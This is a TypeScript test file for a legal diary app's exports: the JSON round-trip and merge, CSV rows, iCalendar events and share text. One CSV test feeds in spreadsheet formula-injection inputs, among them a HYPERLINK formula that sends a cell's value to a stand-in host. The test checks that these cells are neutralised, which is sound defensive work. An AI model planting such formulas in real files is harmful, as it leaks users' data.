/*
 * Checks that hearings and notes leave the diary as a JSON export, a spreadsheet, a calendar or a
 * shared message, and that the JSON export reads back and merges correctly. Records are built with
 * small factories, written by the real builders, then parsed again: the app's own reader takes the
 * JSON, papaparse the rows and ical.js the events. The reader and builder that work in slices are
 * held to the same texts and refusals as the plain ones. The import tests carry a parsed file on
 * into a merge plan against a pretend device.
 */
import { describe, expect, it } from 'vitest';
import Papa from 'papaparse';
import ICAL from 'ical.js';
import { ReminderStruct, SingleEntryStruct } from '../../backend/schema/structs';
import {
  buildDiaryFile,
  diaryFileName,
  DiaryFileError,
  buildDiaryFilePieces,
  importPlanSummary,
  readDiaryFile,
  parseDiaryFile,
  planImport,
} from './diary_file';
import { buildDiaryCsv, DIARY_CSV_HEADER } from './diary_csv';
import { buildDiaryCalendar, hearingUid } from './diary_calendar';
import { nextDateShareText } from './next_date_text';
import { caseClient, serializeCaseClient } from '../../backend/schema/case_client';

/**
 * Months count from 1 here, unlike in the Date constructor: day(2026, 12, 14) is local midnight on
 * 14 December. Exported days are local days too, so expectations hold in whatever time zone the
 * tests run.
 */
const day = (y: number, m: number, d: number) => new Date(y, m - 1, d);

function entry(
  hearingNumber: string,
  fields: Partial<ConstructorParameters<typeof SingleEntryStruct>[0]> = {},
) {
  // The overrides are spread last, so they replace the defaults even when given as undefined;
  // `prevDate: undefined` really removes the date.
  return new SingleEntryStruct({
    title: 'Rao v. State, Sessions Court',
    details: 'Bail arguments',
    prevDate: day(2026, 12, 1),
    currentDate: day(2026, 12, 14),
    nextDate: day(2026, 12, 15),
    totalPrice: 5000,
    paid: 250.5,
    caseNumber: 'c1',
    hearingNumber,
    ...fields,
  });
}

/** The text cut into pieces of `size` characters, as a file read a piece at a time may come. */
function cut(text: string, size: number): string[] {
  const pieces: string[] = [];
  // Cuts fall between UTF-16 units, so size 1 splits an emoji into its two halves. The size must
  // be above 0, or the loop would not advance.
  for (let at = 0; at < text.length; at += size) pieces.push(text.slice(at, at + size));
  return pieces;
}
/**
 * The small sizes put cuts inside escapes, numbers and key names; 64 also leaves short tokens
 * whole within a piece.
 */
const CUTS = [1, 2, 3, 7, 64];

/**
 * Date and state are fixed, so two notes with the same text serialize alike. The merge test relies
 * on this to match 'old' and to repeat 'new'.
 */
const note = (text: string) =>
  new ReminderStruct({ text, dateAndTime: day(2026, 12, 20), completed: false });

describe('diary export file', () => {
  it('round-trips every stored text byte for byte, tricky texts included', () => {
    // Quotes, a line break, accents, an emoji, absent fields and a record with nothing set: what
    // escaping or default values could change on the way.
    const entries = [
      entry('h1', { details: 'Said "no", then left.\nAdjourned, costs; 50%' }),
      entry('h2', { title: 'Émile ✓ 😀', prevDate: undefined, paid: undefined }),
      new SingleEntryStruct(),
    ];
    const notes = [note('Call client'), new ReminderStruct()];
    const text = buildDiaryFile(entries, notes, new Date('2026-12-21T10:00:00Z'));
    const parsed = parseDiaryFile(text);
    // Stored texts are compared, not objects, because the file promises the text. The lists also
    // show that order and count survive.
    expect(parsed.entries.map((e) => e.serialize())).toEqual(entries.map((e) => e.serialize()));
    expect(parsed.notes.map((n) => n.serialize())).toEqual(notes.map((n) => n.serialize()));
    expect(JSON.parse(text)).toMatchObject({
      format: 'tallowmere-diary',
      version: 1,
      exportedAt: '2026-12-21T10:00:00.000Z',
    });
    // Month and day are padded to two digits, so 5 March gives 03-05 and file names sort by date.
    expect(diaryFileName(day(2026, 3, 5))).toBe('tallowmere-2026-03-05.json');
  });

  it('carries the clients on record; a file made before clients were kept still reads', async () => {
    // Clients go into the builder already serialized, unlike entries and notes. '+91 1' is too
    // short for phoneProblem to accept, yet a number on record must still come back as it was
    // typed.
    const clients = [
      serializeCaseClient(caseClient({ caseNumber: 'c1', name: 'R. Rao', phone: '098765 43210' })),
      serializeCaseClient(
        caseClient({ caseNumber: 'c2', name: 'शर्मा & Sons', email: 'a@b.in', phone: '+91 1' }),
      ),
    ];
    const text = buildDiaryFile([entry('h1')], [], new Date(0), clients);
    const parsed = parseDiaryFile(text);
    expect(parsed.clients?.map(serializeCaseClient)).toEqual(clients);
    expect((await readDiaryFile(text, { slice: 1 })).clients?.map(serializeCaseClient)).toEqual(
      clients,
    );
    // With one record per slice, the comma between the two clients is written at a slice boundary,
    // while the empty notes list takes the '[]' branch.
    const pieces = await buildDiaryFilePieces([entry('h1')], [], new Date(0), clients, {
      slice: 1,
    });
    expect(pieces.join('')).toBe(text);
    // The device already has a client for c1 under another name. Clients are matched by case, so
    // the file's c1 is left out and c2 alone is added.
    const held = new Map([['c1', caseClient({ caseNumber: 'c1', name: 'Kept' })]]);
    const plan = await planImport([], [], parsed, held);
    expect(plan.newClients.map((c) => c.caseNumber)).toEqual(['c2']);
    expect(importPlanSummary(plan)).toBe('1 new hearing, 0 already here, 0 notes, 1 client');

    const older = JSON.parse(text) as Record<string, unknown>;
    delete older.clients;
    expect(parseDiaryFile(JSON.stringify(older)).clients).toEqual([]);
    // Valid JSON is not enough: a record that fails to decode, or does not serialize back to its
    // exact text, is refused. Positions in messages count from 1.
    expect(() => parseDiaryFile(JSON.stringify({ ...older, clients: ['{"name":"x"}'] }))).toThrow(
      'The client at position 1 of this file is damaged. Nothing was imported.',
    );
  });

  // A valid file as an object, whose entries and notes are still serialized texts. Each case below
  // spreads it into a new object and spoils one thing, so the cases do not affect one another.
  const good = JSON.parse(buildDiaryFile([entry('h1')], [note('x')], new Date(0)));
  it.each([
    ['not JSON', 'hello', /not a Tallowmere diary/],
    ['another app', JSON.stringify({ ...good, format: 'other' }), /not a Tallowmere diary/],
    ['a bare list', JSON.stringify([good]), /not a Tallowmere diary/],
    ['text after its end', JSON.stringify(good) + ' x', /not a Tallowmere diary/],
    ['a file cut short', JSON.stringify(good).slice(0, -20), /not a Tallowmere diary/],
    ['entries missing', JSON.stringify({ ...good, entries: undefined }), /not a Tallowmere diary/],
    ['a newer version', JSON.stringify({ ...good, version: 2 }), /newer version/],
    [
      'a number for an entry',
      JSON.stringify({ ...good, entries: [good.entries[0], 42] }),
      /hearing at position 2/,
    ],
    ['an entry not JSON', JSON.stringify({ ...good, entries: ['{oops'] }), /hearing at position 1/],
    [
      'a bad amount',
      JSON.stringify({ ...good, entries: [good.entries[0].replace('"250.5"', '"1,5"')] }),
      /damaged/,
    ],
    [
      'a bad date',
      JSON.stringify({
        ...good,
        entries: [good.entries[0].replace(/"currentDate":"\d+"/, '"currentDate":"soon"')],
      }),
      /damaged/,
    ],
    ['a damaged note', JSON.stringify({ ...good, notes: ['{"text":5}'] }), /note at position 1/],
  ])('refuses %s with a clear message', async (_case, text, message) => {
    // The class and the wording are checked separately, since the message is shown to the user as
    // it stands.
    expect(() => parseDiaryFile(text)).toThrow(DiaryFileError);
    expect(() => parseDiaryFile(text)).toThrow(message);
    await expect(readDiaryFile(text, { slice: 1 })).rejects.toThrow(DiaryFileError);
    await expect(readDiaryFile(text, { slice: 1 })).rejects.toThrow(message);
    // Pieces must lead to the same refusal. When the slice parser gives no value, readDiaryFile
    // joins the pieces and lets JSON.parse decide.
    for (const size of CUTS) {
      await expect(readDiaryFile(cut(text, size), { slice: 1 })).rejects.toThrow(message);
    }
  });

  // The first details end in a backslash, so escaped backslashes stand right before a closing
  // quote, where a scanner could misjudge the end of the string. Five entries at two per slice
  // leave a last slice of one.
  const tricky = [
    entry('h1', { details: 'Said "no", then left.\nAdjourned, costs; 50% \\ back\\' }),
    entry('h2', { title: 'Émile ✓ 😀 \u2028', prevDate: undefined, paid: undefined }),
    new SingleEntryStruct(),
    entry('h3'),
    entry('h4'),
  ];
  it.each([
    ['entries and notes', tricky, [note('Call client'), new ReminderStruct()]],
    ['no notes', tricky, []],
    ['nothing at all', [], []],
  ])('is made in slices with exactly the text of one JSON.stringify: %s', async (_, e, n) => {
    const at = new Date('2026-12-21T10:00:00Z');
    const paused: number[] = [];
    const pieces = await buildDiaryFilePieces(e, n, at, [], {
      slice: 2,
      // `void` drops the number that push returns, so the callback fits the Promise<void> that
      // pacing asks for.
      pause: async () => void paused.push(1),
    });
    // The layout must match as well, not just the parsed value: the pieces imitate the line breaks
    // and indents of JSON.stringify by hand.
    expect(pieces.join('')).toBe(buildDiaryFile(e, n, at));
    // Five entries in slices of two pause three times, and the notes, where there are some, once
    // more. Empty lists do not pause, hence the condition.
    if (e.length > 2) expect(paused.length).toBeGreaterThan(1);
  });

  it('reads in slices what it reads whole, and its progress only rises', async () => {
    const notes = [note('Call client'), new ReminderStruct()];
    const text = buildDiaryFile(tricky, notes, new Date(0));
    const steps: string[] = [];
    // The slice size governs how many records are decoded between pauses; it is not passed on to
    // the JSON parser, which gets just the pause and a progress callback.
    const sliced = await readDiaryFile(text, {
      slice: 1,
      onProgress: (step, done, total) => steps.push(`${step} ${done}/${total}`),
    });
    const whole = parseDiaryFile(text);
    expect(sliced.entries.map((x) => x.serialize())).toEqual(
      whole.entries.map((x) => x.serialize()),
    );
    expect(sliced.notes.map((x) => x.serialize())).toEqual(whole.notes.map((x) => x.serialize()));
    // Five entries and two notes make 7. The count runs on from one list to the next: the notes
    // end at 5 + 2, and the empty client list adds nothing.
    expect(steps.at(-1)).toBe('checking 7/7');
    expect(steps.some((s) => s.startsWith('reading'))).toBe(true);
  });

  it.each([
    ['a file laid out on one line', (t: string) => JSON.stringify(JSON.parse(t))],
    [
      'a file with spaces around everything',
      (t: string) => JSON.stringify(JSON.parse(t), null, '\t'),
    ],
    [
      'unknown fields of other kinds',
      (t: string) => t.replace('{', '{"extra": {"a": [1, {"b": null}]}, "n": -1.5e3,'),
    ],
    ['a key twice, the last one counting', (t: string) => t.replace('{', '{"version": 9,')],
    [
      'an entry twice',
      (t: string) => {
        // Reading does not merge duplicates; the repeated entry must come back as a sixth record.
        const file = JSON.parse(t) as { entries: string[] };
        return JSON.stringify({ ...file, entries: [...file.entries, file.entries[0]] }, null, 1);
      },
    ],
    ['a number that ends the file', (t: string) => t.replace(/\n}$/, ',\n "z": -12.5e-1}')],
  ])('reads %s as JSON.parse does', async (_, change) => {
    const text = change(buildDiaryFile(tricky, [note('x')], new Date(0)));
    // The plain reader uses JSON.parse, so it sets the standard. With '"version": 9' put first,
    // the later 1 has to win, or the file would be refused as too new.
    const whole = parseDiaryFile(text);
    for (const source of [text, ...CUTS.map((size) => cut(text, size))]) {
      const sliced = await readDiaryFile(source, { slice: 1 });
      expect(sliced.entries.map((x) => x.serialize())).toEqual(
        whole.entries.map((x) => x.serialize()),
      );
      expect(sliced.notes.map((x) => x.serialize())).toEqual(whole.notes.map((x) => x.serialize()));
    }
  });

  it('plans a merge where device entries win, counting what is new', async () => {
    // The first entry can match the file by hearing number alone, as its details differ; the
    // second has no number and can match by its whole text alone.
    const device = [
      entry('h1', { details: 'device copy' }),
      new SingleEntryStruct({ title: 'No number' }),
    ];
    const file = parseDiaryFile(
      buildDiaryFile(
        [
          entry('h1', { details: 'file copy' }),
          entry('h2'),
          entry('h2'),
          new SingleEntryStruct({ title: 'No number' }),
          new SingleEntryStruct({ title: 'Other, no number' }),
        ],
        [note('old'), note('new'), note('new')],
        new Date(0),
      ),
    );
    const plan = await planImport(device, [note('old')], file, undefined, { slice: 2 });
    // Both copies of h2 are new: the device holds neither, and a device holding both exports both.
    expect(plan.newEntries.map((e) => e.hearingNumber || e.title)).toEqual([
      'h2',
      'h2',
      'Other, no number',
    ]);
    // Five entries in the file less three new ones: h1 was matched by its number and 'No number'
    // by its text.
    expect(plan.alreadyHere).toBe(2);
    expect(plan.newNotes.map((n) => n.text)).toEqual(['new', 'new']);
    expect(importPlanSummary(plan)).toBe('3 new hearings, 2 already here, 2 notes');
  });

  // Three different texts under one hearing number, so the number alone cannot tell them apart.
  const a = entry('h7', { details: 'Arguments heard' });
  const b = entry('h7', { details: 'Witness examined' });
  const aEdited = entry('h7', { details: 'Arguments heard; order reserved' });
  it.each([
    ['a device that holds neither', [], [a, b], ['Arguments heard', 'Witness examined'], 0],
    ['a device that holds one of them', [b], [a, b], ['Arguments heard'], 1],
    ['a device that edited one of them', [aEdited], [a, b], ['Witness examined'], 1],
    ['the device that exported them', [a, b, a], [a, b, a], [], 3],
    [
      'an emptied device, from its own export',
      [],
      [a, b, a],
      ['Arguments heard', 'Witness examined', 'Arguments heard'],
      0,
    ],
  ])('entries sharing a hearing number, into %s', async (_case, device, inFile, added, here) => {
    const file = parseDiaryFile(buildDiaryFile(inFile, [], new Date(0)));
    // Exact texts are matched in a first pass, before numbers. With b on the device, b takes its
    // own text and the single h7, so a is new. In one combined pass, a would take h7 first and
    // both would count as here, against one device entry.
    const plan = await planImport(device, [], file);
    expect(plan.newEntries.map((e) => e.details)).toEqual(added);
    expect(plan.alreadyHere).toBe(here);
    // Nothing is counted as here that the device does not hold.
    expect(plan.alreadyHere).toBeLessThanOrEqual(device.length);
  });
});

describe('spreadsheet export', () => {
  it('writes a header and one row per hearing that parse back, earliest first', () => {
    const tricky = 'Said "no", then left.\nAdjourned, costs';
    // The later hearing is passed first, so the expected order proves the sorting.
    const csv = buildDiaryCsv([
      entry('h2', {
        currentDate: day(2027, 1, 5),
        prevDate: day(2027, 1, 5),
        nextDate: day(2027, 1, 5),
        completed: true,
      }),
      entry('h1', { details: tricky }),
    ]);
    const rows = Papa.parse<string[]>(csv, { skipEmptyLines: true }).data;
    expect(rows[0]).toEqual([...DIARY_CSV_HEADER]);
    expect(rows[1]).toEqual([
      'Rao v. State, Sessions Court',
      '2026-12-14',
      '2026-12-01',
      '2026-12-15',
      tricky,
      '5000',
      '250.5',
      'No',
      'c1',
      'h1',
    ]);
    // A linked date on the hearing's own day means there is none.
    expect(rows[2].slice(1, 4)).toEqual(['2027-01-05', '', '']);
    expect(rows[2][7]).toBe('Yes');
    // The header and two hearings: the line break inside the details did not start a row of its
    // own.
    expect(rows).toHaveLength(3);
  });

  it('puts a quote before cells a spreadsheet would run as formulas; the diary file keeps them as typed', () => {
    // Each pair is a text and the prefix expected before it. An equals sign further in, as in 'Rao
    // v. State = appeal', needs no guard, and an empty cell stays empty.
    const typed = [
      ['=HYPERLINK("http://x.example/?d="&A1,"Open")', "'"],
      ['+91 98200 00000', "'"],
      ['-adjourned', "'"],
      ['@SUM(1+1)', "'"],
      ['\tCMD', "'"],
      ['\rCMD', "'"],
      ['=1+1\nsecond line', "'"],
      ['Rao v. State = appeal', ''],
      ['', ''],
    ];
    // The same text goes into three columns, and the days rise with the index so that sorting
    // keeps the rows in line with the table.
    const entries = typed.map(([text], i) =>
      entry(`h${i}`, {
        title: text,
        details: text,
        caseNumber: text,
        currentDate: day(2026, 12, 1 + i),
      }),
    );
    const rows = Papa.parse<string[]>(buildDiaryCsv(entries)).data.slice(1);
    expect(rows.map((row) => [row[0], row[4], row[8]])).toEqual(
      typed.map(([text, guard]) => [guard + text, guard + text, guard + text]),
    );
    const file = parseDiaryFile(buildDiaryFile(entries, [], new Date(0)));
    expect(file.entries.map((e) => [e.title, e.details, e.caseNumber])).toEqual(
      typed.map(([text]) => [text, text, text]),
    );
  });
});

describe('calendar export', () => {
  it('has one all-day event per hearing from today on, with stable UIDs', async () => {
    const entries = [
      entry('past', { currentDate: day(2026, 12, 20) }),
      entry('today', {
        currentDate: day(2026, 12, 21),
        title: 'A, B; C',
        details: 'Line 1\nLine 2',
      }),
      entry('later', { currentDate: day(2027, 2, 28) }),
      new SingleEntryStruct({ title: 'Undated' }),
      new SingleEntryStruct({ title: 'Unnumbered', currentDate: day(2027, 1, 1) }),
    ];
    // Mid-afternoon on purpose: the hearing is stored at midnight, earlier than this moment, and
    // stays in because the start is cut back to the beginning of the day.
    const today = new Date(2026, 11, 21, 15, 30);
    const text = await buildDiaryCalendar(entries, today);
    const vevents = new ICAL.Component(ICAL.parse(text)).getAllSubcomponents('vevent');
    const events = vevents.map((v) => new ICAL.Event(v));
    expect(events.map((e) => e.uid)).toEqual([
      'today@tallowmere.app',
      'later@tallowmere.app',
      hearingUid(entries[4]),
    ]);
    expect(events[0].summary).toBe('A, B; C');
    expect(events[0].description).toBe('Line 1\nLine 2');
    expect(events[0].startDate.isDate).toBe(true);
    expect(events[0].startDate.toString()).toBe('2026-12-21');
    // An all-day event ends on the day after, which is not part of it: 28 February 2027 gives 1
    // March, so the month has to roll over.
    expect(events[1].endDate.toString()).toBe('2027-03-01');
    expect(await buildDiaryCalendar(entries, today)).toContain(hearingUid(entries[4]));
    // Without a first day it holds every dated hearing, past ones too.
    const all = new ICAL.Component(ICAL.parse(await buildDiaryCalendar(entries, undefined)));
    // Five entries less the undated one, which has no day to be placed on.
    expect(all.getAllSubcomponents('vevent')).toHaveLength(4);
  });

  // Calendars already imported know these hearings by these UIDs.
  it.each([
    [
      new SingleEntryStruct({ title: 'Unnumbered', currentDate: new Date(Date.UTC(2027, 0, 1)) }),
      'entry-fa066ec1@tallowmere.app',
    ],
    [
      new SingleEntryStruct({
        title: 'Rao v. State, Sessions Court',
        details: 'Bail — argued; ₹ 5,000 paid',
        currentDate: new Date(Date.UTC(2026, 11, 14, 3)),
        totalPrice: 5000,
        paid: 1250.5,
        caseNumber: 'c-1',
      }),
      'entry-61aeabfa@tallowmere.app',
    ],
    [new SingleEntryStruct({}), 'entry-f62@tallowmere.app'],
  ])('keeps the UID of a hearing without a number: %#', (unnumbered, uid) => {
    // The hash covers the whole serialized text, so a change to that format would change these
    // UIDs and a new import would add duplicates. An entry with no fields serializes as "{}": 123
    // * 31 + 125 = 3938, which is f62 in hexadecimal.
    expect(hearingUid(unnumbered)).toBe(uid);
  });

  it('makes long practices in batches that join into one calendar', async () => {
    const entries = Array.from({ length: 7 }, (_, i) =>
      entry(`h${i}`, { currentDate: day(2027, 1, 1 + i) }),
    );
    let pauses = 0;
    const text = await buildDiaryCalendar(entries, day(2026, 12, 21), {
      pause: async () => void pauses++,
      batch: 3,
    });
    const cal = new ICAL.Component(ICAL.parse(text));
    expect(cal.getAllSubcomponents('vevent').map((v) => new ICAL.Event(v).uid)).toEqual(
      entries.map((e) => `${e.hearingNumber}@tallowmere.app`),
    );
    // Seven events in batches of three make 3, 3 and 1, with a pause after each batch, the last
    // included.
    expect(pauses).toBe(3);
    // Every batch is first made as a full calendar and then stripped to its events; the single
    // header comes from the empty shell.
    expect(text.match(/BEGIN:VCALENDAR/g)).toHaveLength(1);
  });
});

describe('next date share text', () => {
  it.each([
    [
      'a fixed next date',
      entry('h'),
      'Rao v. State, Sessions Court\nHearing: Mon, 14 Dec 2026\nNext date: Tue, 15 Dec 2026',
    ],
    [
      'next date on the same day',
      entry('h', { nextDate: day(2026, 12, 14) }),
      'Rao v. State, Sessions Court\nHearing: Mon, 14 Dec 2026\nNext date not given yet',
    ],
    [
      'no next date',
      entry('h', { nextDate: undefined }),
      'Rao v. State, Sessions Court\nHearing: Mon, 14 Dec 2026\nNext date not given yet',
    ],
    [
      'no title, no day',
      new SingleEntryStruct({ nextDate: day(2027, 1, 4) }),
      'Next date: Mon, 4 Jan 2027',
    ],
  ])('%s', (_case, e, text) => {
    // A next date on the hearing's own day reads as not given, just as in the spreadsheet. Without
    // a title or day those lines are left out, with no blank line in their place.
    expect(nextDateShareText(e)).toBe(text);
  });
});
